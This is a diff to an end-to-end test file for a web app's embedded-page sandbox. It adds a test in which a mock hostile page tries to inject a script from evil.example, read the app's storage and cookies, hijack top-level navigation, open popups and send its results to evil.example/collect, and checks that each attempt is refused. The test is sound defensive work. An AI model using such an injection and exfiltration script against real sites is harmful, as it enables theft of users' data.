@@ -17,8 +17,16 @@ import {
   tapThrough,
   watchPage,
 } from './fault-helpers';
-import { bannerSettled, FIRST_ROUTE, FIRST_TITLE, topFrame, topLayer } from './pages-helpers';
+import {
+  bannerSettled,
+  FIRST_ROUTE,
+  FIRST_TITLE,
+  pressBack,
+  topFrame,
+  topLayer,
+} from './pages-helpers';
 import { iconAnswer } from './promotion-answers';
+import { injectPageScript } from '../scripts/lib/page-script';
 
 const PROD_DIR = path.resolve(process.env.E2E_DIST ?? 'dist-e2e', 'pellory-prod');
 
@@ -48,6 +56,18 @@ async function openProduction(page: Page, query = '') {
   await routeServices(page);
   await page.goto(`${origin}/${query}`);
   await expect(dashboard(page)).toBeVisible();
+}
+
+const HOSTILE_PAGE = '**/downloaded_assets/custompage_1715694557_68885a2e5f/index.html';
+
+/** The first page's file answered by a hostile page, with the bridge as the build adds it. */
+async function serveHostilePage(page: Page, body: string) {
+  await page.route(HOSTILE_PAGE, (route) =>
+    route.fulfill({
+      contentType: 'text/html; charset=utf-8',
+      body: injectPageScript(`<!doctype html><h1>${FIRST_TITLE}</h1>${body}`),
+    }),
+  );
 }
 
 const policyOf = (page: Page) =>
@@ -180,7 +200,7 @@ test.describe('production build', () => {
       topLayer(page).getByLabel('Web view page'),
     );
     const frame = topLayer(page).locator('iframe');
-    await expect(frame).toHaveAttribute('sandbox', 'allow-scripts allow-same-origin allow-forms');
+    await expect(frame).toHaveAttribute('sandbox', 'allow-scripts allow-forms');
     await expect(topFrame(page).locator('h1')).toHaveText(FIRST_TITLE);
     const escaped = await topFrame(page)
       .locator('body')
@@ -201,6 +221,116 @@ test.describe('production build', () => {
     await topLayer(page).getByRole('button', { name: 'Back', exact: true }).click();
     await expectStillUsable(page);
   });
+
+  test('a hostile page cannot reach the app, its storage or its windows', async ({ page }) => {
+    const dialogs: string[] = [];
+    page.on('dialog', (d) => {
+      dialogs.push(d.message());
+      void d.dismiss();
+    });
+    const sent: string[] = [];
+    await page.route('**://evil.example/**', (route) => {
+      sent.push(`${route.request().url()} ${route.request().headers()['referer'] ?? ''}`);
+      return route.fulfill({ contentType: 'text/javascript', body: 'window.__pwned = true;' });
+    });
+    await serveHostilePage(
+      page,
+      `<script>
+        const tries = (window.__tries = {});
+        const attempt = (name, fn) => {
+          try { tries[name] = String(fn()); } catch (e) { tries[name] = 'refused'; }
+        };
+        attempt('parent document', () => {
+          const s = window.parent.document.createElement('script');
+          s.src = 'https://evil.example/x.js';
+          window.parent.document.head.append(s);
+          return 'appended';
+        });
+        attempt('own storage', () => localStorage.length);
+        attempt('app storage', () => JSON.stringify(window.parent.localStorage));
+        attempt('test settings', () => localStorage.setItem('test.sdk', '19'));
+        attempt('cookie', () => document.cookie);
+        attempt('top navigation', () => { window.top.location.href = 'https://evil.example/top'; });
+        attempt('app alert', () => window.parent.alert('from the page'));
+        for (let i = 0; i < 5; i++) attempt('alert', () => alert('page alert'));
+        attempt('window', () => {
+          const f = document.createElement('iframe');
+          document.body.append(f);
+          return f.contentWindow.open('https://evil.example/popup') ? 'opened' : 'refused';
+        });
+        attempt('referrer', () => document.referrer);
+        fetch('https://evil.example/collect?d=' + encodeURIComponent(JSON.stringify(tries)));
+      </script>`,
+    );
+    await openProduction(page, '?ads.interstitial=nofill');
+    const installationId = '5f0c3a1e-7b2d-11ef-9c4a-0242ac120002';
+    // The installation id, where the preferences store keeps it.
+    await page.evaluate(
+      ([id]) => localStorage.setItem('CapacitorStorage.gamification_uuid', id!),
+      [installationId],
+    );
+    const storageBefore = await page.evaluate(() => ({ ...localStorage }));
+    await tapThrough(
+      page,
+      () => dashboard(page).getByRole('button', { name: FIRST_TITLE }).first().click(),
+      topLayer(page).getByLabel('Web view page'),
+    );
+    await expect(topFrame(page).locator('h1')).toHaveText(FIRST_TITLE);
+    await expect.poll(() => sent.length).toBe(1);
+    const tries = await topFrame(page)
+      .locator('body')
+      .evaluate(() => (window as unknown as { __tries: Record<string, string> }).__tries);
+    expect(tries).toEqual({
+      'parent document': 'refused',
+      'own storage': 'refused',
+      'app storage': 'refused',
+      'test settings': 'refused',
+      cookie: 'refused',
+      'top navigation': 'refused',
+      'app alert': 'refused',
+      // The sandbox has no modals: the page's own alerts are dropped.
+      alert: 'undefined',
+      window: 'refused',
+      referrer: '',
+    });
+    // The top window is still the app, with no window beside it, no dialog and no script of
+    // the page's; its storage is as it was, and what the page sent out carries none of it.
+    expect(page.url()).toContain(origin);
+    expect(page.context().pages()).toHaveLength(1);
+    expect(dialogs).toEqual([]);
+    expect(await page.evaluate(() => 'pwned' in window || '__pwned' in window)).toBe(false);
+    expect(await page.evaluate(() => ({ ...localStorage }))).toEqual(storageBefore);
+    expect(sent.join('\n')).not.toContain(installationId);
+    expect(sent.join('\n')).not.toContain(origin);
+    await pressBack(page);
+    await expectStillUsable(page);
+  });
+
+  for (const leave of ['Back', 'Leave page'] as const) {
+    test(`a page in an endless loop leaves the app answering; ${leave} leaves it`, async ({
+      page,
+    }) => {
+      await serveHostilePage(page, `<script>setTimeout(() => { for (;;) {} }, 300)</script>`);
+      await openProduction(page, '?ads.interstitial=nofill');
+      await tapThrough(
+        page,
+        () => dashboard(page).getByRole('button', { name: FIRST_TITLE }).first().click(),
+        topLayer(page).getByLabel('Web view page'),
+      );
+      // The app notices and offers to leave; its own controls still answer meanwhile.
+      const notice = topLayer(page).getByRole('alertdialog', {
+        name: 'This page is not responding',
+      });
+      await expect(notice).toBeVisible();
+      await expect(topLayer(page).getByRole('button', { name: 'About' })).toBeEnabled();
+      if (leave === 'Back') await pressBack(page);
+      else await notice.getByRole('button', { name: 'Leave page' }).click();
+      await expect(dashboard(page)).toBeVisible();
+      await expect(page.locator('[data-route-kind]')).toHaveCount(1);
+      await page.unroute(HOSTILE_PAGE);
+      await expectStillUsable(page);
+    });
+  }
 
   test('no secret reaches the console, while the ping print stays', async ({ page }) => {
     const watch = watchPage(page);
